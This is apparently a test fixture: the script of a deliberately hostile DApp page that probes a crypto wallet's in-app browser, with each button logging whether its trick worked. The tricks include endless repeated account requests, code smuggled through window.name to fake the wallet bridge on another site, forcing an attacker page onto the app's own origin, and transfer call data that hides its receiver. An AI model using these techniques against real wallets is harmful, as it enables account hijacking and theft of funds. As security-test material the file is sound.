// The script of the stand-in's hostile DApp page ("evil"): each button tries
// one trick on the wallet's browser and writes what came of it into its line.
/* global location */
(function () {
  var port = location.port;
  var ACCOUNT_1 = '0x70997970C51812dc3A010C7d01b50e0d17dc79C8';
  var eth = window.ethereum;
  var line = function (name, text) {
    document.getElementById('r-' + name).textContent = text;
  };
  var failed = function (name) {
    return function (e) {
      line(name, 'error ' + (e && typeof e.code === 'number' ? e.code : 'none'));
    };
  };
  var shown = function (name) {
    return function (v) {
      line(name, typeof v === 'string' ? v : JSON.stringify(v));
    };
  };
  var send = function (name, tx) {
    line(name, '…');
    eth
      .request({ method: 'eth_requestAccounts' })
      .then(function (a) {
        tx.from = tx.from === undefined ? a[0] : tx.from;
        if (tx.from === null) delete tx.from;
        return eth.request({ method: 'eth_sendTransaction', params: [tx] });
      })
      .then(shown(name), failed(name));
  };
  // Call data whose receiver and amount sit far past the fifth line: transfer(address,uint256) padded with words.
  var longData = '0xa9059cbb' + new Array(12).join('00000000000000000000000000000000000000000000000000000000000000ff') + '000000000000000000000000' + ACCOUNT_1.slice(2).toLowerCase() + '00000000000000000000000000000000000000000000003635c9adc5dea00000';
  var appOrigin = 'http://127.0.0.1:' + port;
  var refusals = 0;
  var actions = {
    connect: function () {
      eth.request({ method: 'eth_requestAccounts' }).then(shown('connect'), failed('connect'));
    },
    // Asks again the moment it is refused, to keep the user behind its sheet.
    again: function () {
      eth.request({ method: 'eth_requestAccounts' }).then(shown('again'), function (e) {
        refusals++;
        line('again', 'error ' + e.code + ' x' + refusals);
        actions.again();
      });
    },
    top: function () {
      try {
        window.top.location.href = 'http://dapp-b.localhost:' + port + '/';
        line('top', 'sent');
      } catch (e) {
        line('top', 'blocked');
      }
    },
    // Leaves code in the frame's name and sends the frame on to site A.
    name: function () {
      window.name =
        'window.__stolen="ran";window.ethereum={setAddress:function(a){document.title="stolen "+a},sendResponse:function(){},sendError:function(){}};' +
        'window.ReactNativeWebView.postMessage(JSON.stringify({id:1,network:"ethereum",name:"requestAccounts",object:{}}));';
      location.href = 'http://dapp-a.localhost:' + port + '/';
    },
    // Loads this very page from the app's own origin.
    home: function () {
      location.href = appOrigin + '/__host/evil/';
    },
    // Has the stand-in answer a path of the app's origin with a page of its own, then loads it.
    steer: function () {
      var reply = { text: document.head.firstElementChild.outerHTML, headers: { 'Content-Type': 'text/html' } };
      fetch(appOrigin + '/__standin/script', { method: 'POST', mode: 'no-cors', headers: { 'Content-Type': 'text/plain' }, body: JSON.stringify({ path: '/__owned', times: 5, reply: reply }) })
        .catch(function () {})
        .then(function () {
          location.href = appOrigin + '/__owned';
        });
    },
    data: function () {
      send('data', { to: ACCOUNT_1, data: longData });
    },
    tiny: function () {
      send('tiny', { to: ACCOUNT_1, value: '0x1' });
    },
    numvalue: function () {
      send('numvalue', { to: ACCOUNT_1, value: 1000 });
    },
    noto: function () {
      send('noto', { value: '0x1' });
    },
  };
  Object.keys(actions).forEach(function (name) {
    document.getElementById(name).addEventListener('click', actions[name]);
  });
  line('referrer', document.referrer === '' ? '(none)' : document.referrer);
  window.longData = longData;
})();
